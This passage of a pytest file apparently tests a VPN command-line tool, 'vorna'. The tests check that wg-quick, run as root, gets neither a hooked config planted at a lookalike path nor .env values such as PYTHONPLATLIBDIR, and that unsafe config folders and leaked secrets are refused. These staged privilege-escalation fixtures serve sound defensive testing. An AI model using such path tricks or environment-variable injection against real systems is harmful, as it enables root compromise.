    other paths, which anyone may have made (in /tmp, say): the hooked configuration
    waiting at one is never what wg-quick gets. Messages name both escaped."""
    root = os.fsencode(str(env.root))
    odd, lookalike = root + b"/odd\xff", root + b"/odd\xef\xbf\xbd"
    os.mkdir(odd)
    tools = Tools(os.fsdecode(odd))
    tools.add("wg-quick", "sudo")
    os.makedirs(lookalike + b"/config/vorna", mode=0o700)
    hooked = lookalike + b"/config/vorna/vorna-vpn.conf"
    with open(hooked, "w") as f:
        f.write(HOOKED)
    os.chmod(hooked, 0o600)
    xdg = odd + b"/config"
    variables = dict(tools.vars(), XDG_CONFIG_HOME=os.fsdecode(xdg))

    out = run_vorna("vpn", "up", env=variables)
    assert out.returncode == 0, out.stderr
    config = xdg + b"/vorna/vorna-vpn.conf"
    calls = [c for c in tools.calls() if c["prog"] == "wg-quick"]
    assert [[os.fsencode(a) for a in c["args"]] for c in calls] == [[b"up", config]]
    assert calls[0]["config"] == DEFAULT_VPN["content"]
    shown = lambda path: path.decode(errors="backslashreplace")  # noqa: E731
    sudo = "" if os.geteuid() == 0 else "sudo "
    assert "Running: %s'%s' up '%s'\n" % (sudo, shown(odd + b"/tools/wg-quick"), shown(config)) in out.stdout
    assert "\ufffd" not in out.stdout + out.stderr
    out = run_vorna("vpn", "status", env=variables)
    assert out.stdout == "VPN: down\nConfig: %s\n" % shown(config)


# ---- what `up` would refuse, `config` does not save ------------------------------------

# The folders `vpn config` saves into are held to the rule by which `vpn up` reads
# the file, before anything is written, and refused in the same words.
@pytest.mark.parametrize("layout,refused", [
    ("another user's folder in a sticky one",
     "The WireGuard config folder {folder} belongs to another user (uid 65534), who could change the config "
     "before wg-quick reads it as root; refusing to use it. Keep the config in a folder of your own (mode 700), "
     "for example by running `vorna vpn config` with the default folder."),
    ("our folder open to all",
     "The WireGuard config folder {folder} can be written by its group or by others, who could change the config "
     "before wg-quick reads it as root; refusing to use it. Fix its mode with: chmod 700 {folder}"),
    ("the folder above open to all, ours not made yet",
     "The folder {xdg} on the path of the WireGuard config {config} can be written by its group or by others, who "
     "could replace the config before wg-quick reads it as root; refusing to use it. Fix its mode with: chmod go-w "
     "{xdg} (or, to keep it shared, make it sticky as /tmp is: chmod +t {xdg})"),
])
def test_config_saves_nothing_where_up_would_refuse_the_file(platform, env, tools, run_vorna, layout, refused):
    xdg = env.root / "shared"
    folder = xdg / "vorna"
    xdg.mkdir()
    if layout == "another user's folder in a sticky one":
        if os.geteuid() != 0:
            pytest.skip("needs root to give a folder to another user")
        os.chmod(xdg, 0o1777)
        folder.mkdir(mode=0o700)
        os.chown(folder, ANOTHER_USER, ANOTHER_USER)
    elif layout == "our folder open to all":
        folder.mkdir()
        os.chmod(folder, 0o777)
    else:
        os.chmod(xdg, 0o777)
    refused = refused.format(folder=folder, xdg=xdg, config=folder / "vorna-vpn.conf")
    for args in (("vpn", "config"), ("vpn", "up"), ("vpn", "up", "--no-refresh")):
        out = run_vorna(*args, env={"XDG_CONFIG_HOME": str(xdg)})
        assert (out.returncode, out.stdout, out.stderr) == (1, RETRIEVED, KEY_NOTE + "error: " + refused + "\n"), args
        assert sorted(os.listdir(xdg)) == (["vorna"] if folder.exists() else [])
        assert not folder.exists() or os.listdir(folder) == []
    assert tools.calls() == []


# ---- secrets stay in vorna --------------------------------------------------------------

def test_wg_quick_gets_neither_the_api_key_nor_the_password(platform, env, tools, run_vorna):
    """The API key from the environment and a password from the working folder's
    .env never reach a program vorna starts."""
    env.write_file(env.cwd / ".env", "NORDEL_PASSWORD=hunter2-from-env-file\n")
    out = run_vorna("vpn", "up", env={"STUB_RECORD_ENV": "1"})
    assert out.returncode == 0, out.stderr
    child = tools.calls()[0]["env"]
    assert "VORNA_API_KEY" not in child and "NORDEL_PASSWORD" not in child
    assert not [name for name, value in child.items() if KEY in value or "hunter2" in value]


@pytest.mark.parametrize("source", ["working folder .env", "configuration folder .env", "environment"])
def test_no_env_file_reaches_a_program_vorna_starts(platform, env, tools, run_vorna, source):
    """A .env file (a cloned repository's in the working folder, or the user's own in
    the configuration folder) holds vorna's own settings and nothing else: none of its
    values reaches wg-quick, a Python program run as root, so PYTHONPLATLIBDIR cannot
    make it load a standard library of the folder's, nor TMPDIR choose its temporary
    folder. The same variables in the environment are the user's own, and do reach it:
    that shows what the .env would have done."""
    repo = env.cwd / "repo"
    trap = PythonTrap(repo)
    (repo / "tmp").mkdir(mode=0o700)
    variables = {"PYTHONPLATLIBDIR": trap.platlibdir, "TMPDIR": str(repo / "tmp"), "VORNA_T_OTHER": "set"}
    text = "".join("%s=%s\n" % item for item in variables.items())
    if source == "working folder .env":
        env.write_file(repo / ".env", text)
    elif source == "configuration folder .env":
        env.write_config(".env", text)
    out = run_vorna("vpn", "up", cwd=repo,
                    env={"STUB_RECORD_ENV": "1", **(variables if source == "environment" else {})})
    assert out.returncode == 0, out.stderr
    child = tools.calls()[0]["env"]
    passed = source == "environment"
    assert trap.sprung() == passed
    assert {name: child.get(name) for name in variables} == (variables if passed else dict.fromkeys(variables))
